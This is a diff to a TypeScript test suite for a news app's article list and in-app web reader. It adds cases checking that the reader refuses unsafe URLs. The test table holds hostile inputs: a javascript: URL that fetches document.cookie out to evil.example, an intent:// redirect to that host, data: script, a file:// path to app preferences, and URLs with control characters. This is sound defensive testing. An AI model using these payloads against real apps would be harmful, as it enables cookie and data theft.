@@ -4,7 +4,6 @@ import { settings } from '../settings';
 import { renderApp } from '../test_utils/render';
 import { jsonAnswer, startFeedServer, type Answer, type FeedServer } from '../test_utils/feed_server';
 import { onDebugLog } from '../utils/debug_log';
-import { EMPTY_TEXT } from './news_list';
 import { NewsWebViewScreenState } from './news_webview_screen';
 
 const ARTICLES = [
@@ -73,7 +72,7 @@ describe('News tab', () => {
 
   it('shows the empty text with the banner box below it when the answer holds no articles', async () => {
     await openNews(jsonAnswer({ status: 'ok', articles: [] }));
-    expect(await screen.findByText(EMPTY_TEXT)).toBeTruthy();
+    expect(await screen.findByText('No News Found at the moment! Please visit back after sometime.')).toBeTruthy();
     expect(screen.getByTestId('news-banner-box')).toBeTruthy();
   });
 
@@ -90,7 +89,7 @@ describe('News tab', () => {
     await waitFor(() => expect(screen.queryByTestId('news-reader')).toBeNull());
     expect(screen.getAllByTestId('news-row')).toHaveLength(2);
     expect(server?.requests).toHaveLength(1);
-    expect(services.ads.events).toContainEqual({ kind: 'interstitialLoad', unitId: settings.adUnits.newsReaderCloseInterstitialUnit });
+    expect(services.ads.events).toContainEqual({ kind: 'interstitialLoad', unitId: 'ca-app-pub-3940256099942544/1033173712' });
     expect(logs.at(-1)).toBe('=========DSIPOSE=======');
   });
 });
@@ -132,21 +131,38 @@ describe('NewsWebViewScreenState', () => {
       state.detach();
       stop();
       expect(requestedBeforeLine).toBe(true);
-      expect(services.ads.interstitials.map((i) => i.unitId)).toEqual([settings.adUnits.newsReaderCloseInterstitialUnit]);
+      expect(services.ads.interstitials.map((i) => i.unitId)).toEqual(['ca-app-pub-3940256099942544/1033173712']);
     }
   });
 
   it.each([
+    // Hostile: another scheme, even one that carries a web address later on.
     ['javascript:alert(document.cookie)', undefined],
+    ['javascript:fetch("https://evil.example/c?"+document.cookie)', undefined],
+    ['JaVaScRiPt:alert("https://example.in")', undefined],
     [' JavaScript:alert(1)', undefined],
+    ['intent://scan/#Intent;scheme=https;S.browser_fallback_url=https://evil.example/;end', undefined],
     ['file:///data/data/in.kestrova.app/shared_prefs/x.xml', undefined],
-    ['intent://scan/#Intent;scheme=zxing;package=com.example;end', undefined],
     ['data:text/html,<script>alert(1)</script>', undefined],
+    ['blob:https://example.in/0b1c2d3e', undefined],
     ['content://media/external/1', undefined],
+    ['', undefined],
+    ['   ', undefined],
+    ['https:/one-slash.example.in/a.html', undefined],
+    ['https:///example.in/a.html', undefined],
     ['//example.in/a.html', undefined],
+    // Control characters anywhere, C0 and C1.
+    ['\thttps://example.in/a.html', undefined],
+    ['https://exa\nmple.in/a.html', undefined],
+    ['https://example.in/a.html\u0000', undefined],
+    ['java\rscript:alert(1)', undefined],
+    ['https://example.in/\u007fa.html', undefined],
+    ['https://example.in/\u0085a.html', undefined],
+    // Web pages: the scheme judged as written, the address opened trimmed.
     ['https://example.in/a.html', 'https://example.in/a.html'],
     ['http://example.in/a.html', 'http://example.in/a.html'],
     ['HTTPS://EXAMPLE.IN/A', 'HTTPS://EXAMPLE.IN/A'],
+    ['  https://example.in/a.html  ', 'https://example.in/a.html'],
   ])('the reader opens %p as %p', (url, opened) => {
     const services = createFakeServices();
     renderApp({ services, name: 'NewsWebView', params: { url, sourceName: 'Mint' } });
